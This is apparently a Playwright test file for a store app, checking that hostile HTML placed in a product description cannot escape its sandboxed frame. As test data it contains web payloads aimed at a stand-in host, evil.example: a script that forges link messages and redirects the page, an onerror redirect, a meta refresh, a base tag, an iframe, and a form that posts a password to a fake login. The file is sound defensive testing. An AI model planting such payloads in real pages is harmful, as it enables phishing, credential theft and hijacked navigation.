// A product description is the store's content, and anyone who can edit the store can write it: whatever it
// holds (scripts, a refresh, a form asking for a password, messages forged from another window) changes
// nothing outside its own frame, and its links still go through the app's check.
import type { BrowserContext, Page } from '@playwright/test';

import { expect, test } from './fixtures';
import { descriptionFrame, descriptionView } from './steps/product';
import { appPath, routePath } from './support/appAddress';
import { demoLogin } from './support/demoCustomer';
import { readSavedState, seedSavedState } from './support/savedState';

const PRODUCT = 603;
const EVIL = 'evil.example';
const CHANNEL = 'wrenchly-webview';
const forged = (url: string) => ({ channel: CHANNEL, kind: 'request', title: '', url });

const hostile: { name: string; html: string; act?: (page: Page) => Promise<void> }[] = [
  {
    name: 'a script that moves the frame and forges a link request',
    html: `<p>Brakes</p><script>parent.postMessage(${JSON.stringify(forged(`https://${EVIL}/forged`))}, '*');
      location.href = 'https://${EVIL}/script'; top.location = 'https://${EVIL}/top';</script>`,
  },
  {
    name: 'an event attribute',
    html: `<p>Brakes</p><img src="data:," onerror="location.href='https://${EVIL}/onerror'">`,
  },
  {
    name: 'a meta refresh',
    html: `<meta http-equiv="refresh" content="0;url=https://${EVIL}/refresh"><p>Brakes</p>`,
  },
  {
    name: 'a form posting a password',
    html: `<p>Brakes</p><form action="https://${EVIL}/login" method="post"><input name="password" value="hunter2">
      <button id="send">Sign in again</button></form>`,
    act: async (page) => {
      const send = descriptionFrame(page).locator('#send');
      if ((await send.count()) > 0) await send.click();
    },
  },
  {
    name: 'a base address and an inline frame',
    html: `<base href="https://${EVIL}/"><p>Brakes</p><iframe src="https://${EVIL}/frame"></iframe>`,
  },
];

/** Every request for the outside host, and every page opened, from now on. */
function watch(context: BrowserContext) {
  const asked: string[] = [];
  context.on('request', (request) => {
    if (new URL(request.url()).hostname === EVIL) asked.push(request.url());
  });
  return { asked, pages: () => context.pages().length };
}

for (const { name, html, act } of hostile) {
  test(`${name} changes nothing outside its frame`, async ({ page, context, sandbox }) => {
    await seedSavedState(page, { userInfo: await sandbox.demoLogin(), cart: [{ id: 601, quantity: 1 }] });
    sandbox.setProductDescription(PRODUCT, html);
    const seen = watch(context);
    await page.goto(appPath(`/product/${PRODUCT}`));
    await expect(descriptionFrame(page).getByText('Brakes')).toBeVisible();
    await act?.(page);
    await page.waitForTimeout(1500); // a refresh, a timer or a late script would have acted by now
    await expect(descriptionFrame(page).getByText('Brakes')).toBeVisible();
    expect(seen.asked).toEqual([]);
    expect(seen.pages()).toBe(1);
    expect(routePath(page)).toBe(`/product/${PRODUCT}`);
    expect(
      await descriptionFrame(page)
        .locator('script:not([nonce]), form, meta[http-equiv="refresh"], base, iframe')
        .count(),
    ).toBe(0);
    expect((await readSavedState(page))?.userInfo).toMatchObject({ user: demoLogin.user });
  });
}

test('reporter messages from any other window are ignored; the frame’s own link still asks first', async ({
  page,
  context,
  sandbox,
}) => {
  sandbox.setProductDescription(PRODUCT, `<p>Brakes</p><p><a href="https://${EVIL}/link">a link</a></p>`);
  await page.goto(appPath(`/product/${PRODUCT}`));
  await expect(descriptionFrame(page).getByText('Brakes')).toBeVisible();
  const seen = watch(context);
  await page.evaluate(
    ([top, inner]) => {
      window.postMessage(top, '*');
      const stranger = document.createElement('iframe');
      stranger.srcdoc = `<script>parent.postMessage(${JSON.stringify(inner)}, '*')</script>`;
      document.body.appendChild(stranger);
    },
    [forged(`https://${EVIL}/from-top`), forged(`https://${EVIL}/from-stranger`)] as const,
  );
  await page.waitForTimeout(1000);
  expect(seen.asked).toEqual([]);
  expect(seen.pages()).toBe(1);

  // The description's own link is the one way out: the app opens it outside, the description stays.
  const opened = context.waitForEvent('page');
  await descriptionFrame(page).getByRole('link', { name: 'a link' }).click();
  await opened;
  await expect.poll(() => seen.asked).toEqual([`https://${EVIL}/link`]);
  await expect(descriptionView(page)).toBeVisible();
  await expect(descriptionFrame(page).getByText('Brakes')).toBeVisible();
});
